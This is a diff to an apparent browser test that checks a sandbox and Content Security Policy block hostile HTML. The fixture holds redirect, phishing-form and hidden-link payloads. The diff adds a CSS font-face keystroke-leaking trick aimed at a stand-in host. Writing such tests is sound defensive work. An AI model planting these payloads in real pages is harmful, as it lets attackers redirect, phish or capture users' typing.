@@ -207,6 +207,11 @@ const hostileText = `
   <img alt="" src="data:," onerror="location = 'https://help.example/false'">
   <iframe src="https://help.example/false"></iframe>
   <form action="https://help.example/false"><button>Log in again</button></form>
+  <style>
+    @font-face { font-family: typed; src: url(https://help.example/false); unicode-range: U+61 }
+    .typed { display: block; width: 90px; height: 30px; font-family: typed }
+  </style>
+  <input class="typed"><textarea class="typed"></textarea><p class="typed" contenteditable></p>
   <p id="hidden" style="width: 90px"><template shadowrootmode="closed">
     <a style="display: block; height: 30px" href="https://help.example/false"></a>
   </template>&nbsp;</p>
@@ -229,6 +234,10 @@ testWith({ expectedErrors: [/Content Security Policy|sandboxed/] })(
     await seen(page, 'button', 'View welcome offer details').click();
     const text = page.frameLocator('iframe[title="Terms and conditions"]');
     await text.getByRole('button', { name: 'Log in again' }).click();
+    for (const field of await text.locator('.typed').all()) {
+      await field.click();
+      await page.keyboard.type('a');
+    }
     await text.locator('#hidden').click();
     await text.getByText('Drawing').click();
     const [opened] = await Promise.all([
